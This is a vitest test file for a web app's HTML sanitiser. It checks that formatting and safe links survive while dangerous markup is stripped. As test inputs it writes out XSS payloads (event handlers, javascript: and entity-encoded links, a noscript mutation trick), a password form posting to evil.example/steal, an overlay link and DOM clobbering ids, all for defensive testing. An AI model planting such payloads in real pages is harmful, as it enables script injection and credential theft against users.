// @vitest-environment jsdom
import { afterEach, describe, expect, it } from 'vitest'
import { allowPictureOrigins, sanitizeHtml } from '@/utils/sanitize'

/** Parses the sanitised output so the checks look at elements, not at text. */
function parsed(html: string): HTMLElement {
  // The box is never attached to the document, so the tests only query it.
  const box = document.createElement('div')
  box.innerHTML = sanitizeHtml(html)
  return box
}

/**
 * Lists the names of all attributes on any element that start with "on", the form of every inline
 * event handler.
 */
const handlerAttributes = (box: HTMLElement): string[] =>
  [...box.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => a.name)).filter((n) => n.startsWith('on'))

describe('the sanitiser profile', () => {
  // The allowed origins live in the sanitiser module and outlast a test, so they are reset here;
  // otherwise the last test's list would carry over to tests that run after it.
  afterEach(() => allowPictureOrigins(undefined))

  it('keeps formatting, lists, tables, own pictures and web links', () => {
    const box = parsed(
      '<p>第<strong>一</strong>段</p><ul><li>甲</li></ul><table><tr><td>1</td></tr></table><img src="/static/demo/a.svg" alt="图"><a href="https://example.org/x">链接</a>',
    )
    expect(box.querySelector('strong')?.textContent).toBe('一')
    expect(box.querySelector('li')?.textContent).toBe('甲')
    expect(box.querySelector('td')?.textContent).toBe('1')
    expect(box.querySelector('img')?.getAttribute('src')).toBe('/static/demo/a.svg')
    const link = box.querySelector('a')!
    expect(link.getAttribute('href')).toBe('https://example.org/x')
    // The input has no rel, so the sanitiser adds it. It keeps a page opened from the link from
    // reaching its opener or learning the referrer.
    expect(link.getAttribute('rel')).toBe('noopener noreferrer')
  })

  // Several rows work through parsing and not through plain text. In the entity-encoded link,
  // &#x09; becomes a tab, which URL parsing drops, so the address would read as javascript: again.
  // The noscript row parses differently depending on whether scripting is on, so an attribute's
  // text can turn into a real picture element.
  it.each([
    ['script', '<script>alert(1)</script><p>x</p>'],
    ['handler on a picture', '<img src="x" onerror="alert(1)">'],
    ['handler on svg', '<svg onload="alert(1)"><circle r="1"/></svg>'],
    ['javascript link', '<a href="javascript:alert(1)">点</a>'],
    ['entity-encoded javascript link', '<a href="jav&#x09;ascript:alert(1)">点</a>'],
    ['data link', '<a href="data:text/html,<script>alert(1)</script>">点</a>'],
    ['mathml', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>'],
    ['mutation through noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
    ['iframe', '<iframe src="javascript:alert(1)"></iframe>'],
    ['object', '<object data="javascript:alert(1)"></object>'],
    ['details toggle', '<details open ontoggle="alert(1)">x</details>'],
    ['template content', '<template><img src=x onerror=alert(1)></template>'],
  ])('nothing runs from %s', (_name, html) => {
    const box = parsed(html)
    expect(box.querySelector('script, iframe, object, embed, svg, math, template')).toBeNull()
    expect(handlerAttributes(box)).toEqual([])
    // The link itself may stay as long as its address is harmless; a removed href counts as an
    // empty string and passes.
    for (const a of box.querySelectorAll('a')) expect(a.getAttribute('href') ?? '').not.toMatch(/^\s*(javascript|data):/i)
  })

  it('leaves no form, field, button, style or overlay', () => {
    const box = parsed(
      '<form action="https://evil.example/steal"><input type="password" name="p"><button>登录</button></form>' +
        '<style>body{display:none}</style><a href="https://evil.example" style="position:fixed;inset:0">全屏</a>' +
        '<div id="app" name="config">覆盖</div>',
    )
    expect(box.querySelector('form, input, button, textarea, select, style')).toBeNull()
    expect(box.querySelector('[style]')).toBeNull()
    // An id or name from content could collide with the page's own elements or shadow properties
    // of document, so neither may survive.
    expect(box.querySelector('[id], [name]')).toBeNull()
  })

  it('drops pictures from outside origins unless the service is allowed', () => {
    const html = '<img src="https://beacon.example/p.gif"><img src="https://study.example/c.png"><img src="data:image/png;base64,AA">'
    allowPictureOrigins([])
    // Three nulls and not an empty list: the img elements stay and only lose their src. With no
    // origin allowed, this holds for the https pictures and for the data: one.
    expect([...parsed(html).querySelectorAll('img')].map((i) => i.getAttribute('src'))).toEqual([null, null, null])
    allowPictureOrigins(['https://study.example'])
    // Allowing one origin opens only that origin; the other host and the data: picture still lose
    // their src.
    expect([...parsed(html).querySelectorAll('img')].map((i) => i.getAttribute('src'))).toEqual([null, 'https://study.example/c.png', null])
  })
})
